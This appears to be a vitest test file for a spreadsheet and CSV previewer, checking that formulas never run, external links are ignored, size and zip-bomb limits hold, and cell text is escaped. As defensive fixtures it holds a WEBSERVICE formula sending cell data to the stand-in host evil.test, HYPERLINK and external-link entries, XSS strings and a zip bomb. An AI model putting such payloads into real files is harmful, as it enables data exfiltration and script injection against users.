import { describe, expect, it } from 'vitest';
import { decodeText } from './renderers';
import { columnName, parseCsv, readCsv, readXlsx, sheetTable, SHEET_LIMITS, SheetTooLarge } from './sheet';
import { checkZip } from './zipLimits';
import { expensesWorkbook, xlsxBomb, xlsxFile, xlsxRow, type XlsxCell } from '@/testing/zipFixtures';

const read = (file: Buffer, limits = SHEET_LIMITS) => readXlsx(new Uint8Array(file), limits);
const oneSheet = (rows: string, shared?: string) => read(xlsxFile([{ name: 'Sheet1', rows }], shared))[0]!.rows;
const tooLarge = (run: () => unknown) => {
  try {
    run();
  } catch (error) {
    return error instanceof SheetTooLarge ? error.limit : error;
  }
  return null;
};

describe('the workbook reader', () => {
  it("reads the demo's expense workbook: its sheets in order, sums as their cached values", () => {
    const sheets = read(expensesWorkbook());
    expect(sheets.map((s) => s.name)).toEqual(['汇总', '明细']);
    const detail = sheets[1]!.rows;
    expect(detail[0]).toEqual(['日期', '类别', '事由', '金额（元）', '经办人']);
    expect(detail.at(-1)).toEqual(['合计', '', '', '11351.5', '']);
  });

  it.each<[string, XlsxCell, string]>([
    ['a shared string by number', { t: 's', inner: '<v>1</v>' }, '第二项'],
    ['a shared string past the table', { t: 's', inner: '<v>9</v>' }, ''],
    ['a formula, shown by its cached value and never run', { inner: '<f>1/0+NOW()</f><v>42</v>' }, '42'],
    [
      'a link formula, only its cached text',
      { t: 'str', inner: '<f>HYPERLINK("http://evil.test/x","点我")</f><v>点我</v>' },
      '点我',
    ],
    [
      'a web-service formula without a cached value',
      { t: 'str', inner: '<f>WEBSERVICE("http://evil.test/?"&amp;A1)</f>' },
      '',
    ],
    ['a true value', { t: 'b', inner: '<v>1</v>' }, 'TRUE'],
    ['an error value', { t: 'e', inner: '<v>#REF!</v>' }, '#REF!'],
    [
      'inline text with phonetic hints left out',
      { t: 'inlineStr', inner: '<is><t>张</t><rPh><t>zhang</t></rPh></is>' },
      '张',
    ],
    ['markup as text', '<img src=x onerror=alert(1)>', '<img src=x onerror=alert(1)>'],
  ])('%s', (_name, cell, shown) => {
    const rows = oneSheet(xlsxRow(1, [cell]), '<si><t>第一项</t></si><si><r><t>第二</t></r><r><t>项</t></r></si>');
    expect(rows).toEqual(shown === '' ? [] : [[shown]]);
  });

  it('places values by their references, blanks between them', () => {
    const rows = oneSheet(
      '<row r="2"><c r="C2"><v>5</v></c></row><row r="3"><c r="A3" t="inlineStr"><is><t>x</t></is></c></row>',
    );
    expect(rows).toEqual([
      ['', '', ''],
      ['', '', '5'],
      ['x', '', ''],
    ]);
  });

  it('follows no link out of the file and shows no hidden sheet', () => {
    const file = xlsxFile([{ name: '表一', rows: xlsxRow(1, [1]) }], undefined, [
      {
        name: 'xl/externalLinks/externalLink1.xml',
        data: '<externalLink xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"/>',
      },
      {
        name: 'xl/externalLinks/_rels/externalLink1.xml.rels',
        data: '<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships"><Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/externalLinkPath" Target="http://evil.test/book.xlsx" TargetMode="External"/></Relationships>',
      },
    ]);
    expect(read(file).map((s) => s.name)).toEqual(['表一']);
  });

  it.each([
    ['a value far down and right', '<row r="900000"><c r="ZZ900000"><v>1</v></c></row>', 'cells'],
    [
      'more cells than the cap',
      Array.from({ length: 1001 }, (_, i) => xlsxRow(i + 1, new Array<number>(20).fill(1))).join(''),
      'cells',
    ],
  ])('refuses %s as too large', (_name, rows, limit) => {
    expect(tooLarge(() => oneSheet(rows))).toBe(limit);
  });

  it('counts the cells of all the sheets together', () => {
    const sheet = (name: string) => ({
      name,
      rows: Array.from({ length: 50 }, (_, i) => xlsxRow(i + 1, [1, 2])).join(''),
    });
    const limits = { ...SHEET_LIMITS, cells: 200 };
    expect(read(xlsxFile([sheet('一'), sheet('二')]), limits)).toHaveLength(2);
    expect(tooLarge(() => read(xlsxFile([sheet('一'), sheet('二')]), { ...limits, cells: 199 }))).toBe('cells');
  });

  it('bounds the shared strings: their number, and the text of each', () => {
    const limits = { ...SHEET_LIMITS, strings: 10, cellText: 100 };
    const cell = xlsxRow(1, [{ t: 's', inner: '<v>0</v>' }]);
    const read1 = (shared: string) => read(xlsxFile([{ name: 'Sheet1', rows: cell }], shared), limits)[0]!.rows;
    expect(tooLarge(() => read1('<si><t>a</t></si>'.repeat(11)))).toBe('strings');
    expect(read1('<si><t>a</t></si>'.repeat(10))).toEqual([['a']]);
    expect(read1(`<si><t>${'长'.repeat(110)}</t></si>`)[0]![0]).toHaveLength(100);
  });

  it('reads deep nesting without recursing into it, and gives up on markup that is not well-formed', () => {
    const deep = `${'<x>'.repeat(5000)}${'</x>'.repeat(5000)}`;
    // a browser's parser may stop at such a depth instead: then the file is refused, never half shown
    let rows: unknown;
    try {
      rows = oneSheet(`<row r="1"><c r="A1"><v>1</v></c></row>${deep}`);
    } catch (error) {
      rows = error;
    }
    expect(rows instanceof Error ? 'refused' : rows).toEqual(rows instanceof Error ? 'refused' : [['1']]);
    expect(() => oneSheet('<row r="1"><c r="A1"><v>1</v></row>')).toThrow();
  });

  it('a bomb is stopped by the zip limits before the reader sees it', async () => {
    expect(await checkZip(new Uint8Array(xlsxBomb(50)))).toEqual({ kind: 'over', limit: 'markup' });
  });
});

describe('comma-separated values', () => {
  it.each([
    [
      'plain fields',
      'a,b\r\nc,d\r\n',
      [
        ['a', 'b'],
        ['c', 'd'],
      ],
    ],
    [
      'a last line without its break, a short row filled',
      'a,b\nc',
      [
        ['a', 'b'],
        ['c', ''],
      ],
    ],
    [
      'quoted commas, breaks and doubled quotes',
      '"x,y","line\nnext","say ""hi"""',
      [['x,y', 'line\nnext', 'say "hi"']],
    ],
    ['empty fields', ',,\n', [['', '', '']]],
    ['a formula as text', '=HYPERLINK("http://evil.test"),1', [['=HYPERLINK("http://evil.test")', '1']]],
    ['a byte-order mark', '\ufeff金额\n1', [['金额'], ['1']]],
  ])('%s', (_name, text, rows) => {
    expect(parseCsv(text)).toEqual(rows);
  });

  it('refuses a file past its size or its cells', () => {
    const big = new Uint8Array(SHEET_LIMITS.csvBytes + 1).fill(0x61);
    expect(tooLarge(() => readCsv(big, decodeText))).toBe('csvBytes');
    expect(tooLarge(() => parseCsv('1,'.repeat(SHEET_LIMITS.cells)))).toBe('cells');
  });

  it('reads GB18030 as older exports write it', () => {
    expect(readCsv(new Uint8Array([0xbd, 0xf0, 0xb6, 0xee, 0x0a, 0x31]), decodeText)[0]!.rows).toEqual([
      ['金额'],
      ['1'],
    ]);
  });
});

describe('the drawn table', () => {
  it('holds every value as text, with column and row captions', () => {
    const html = sheetTable({
      name: '<b>x</b>',
      rows: [
        ['<script>alert(1)</script>', '12.5'],
        ['a&b', '"q"'],
      ],
    });
    const doc = new DOMParser().parseFromString(html, 'text/html');
    expect(doc.querySelectorAll('script, img, a')).toHaveLength(0);
    expect([...doc.querySelectorAll('thead th')].map((th) => th.textContent)).toEqual(['', 'A', 'B']);
    expect([...doc.querySelectorAll('tbody td')].map((td) => td.textContent)).toEqual([
      '<script>alert(1)</script>',
      '12.5',
      'a&b',
      '"q"',
    ]);
  });

  it.each([
    [0, 'A'],
    [25, 'Z'],
    [26, 'AA'],
    [701, 'ZZ'],
    [702, 'AAA'],
  ])('column %i is captioned %s', (n, name) => {
    expect(columnName(n)).toBe(name);
  });
});
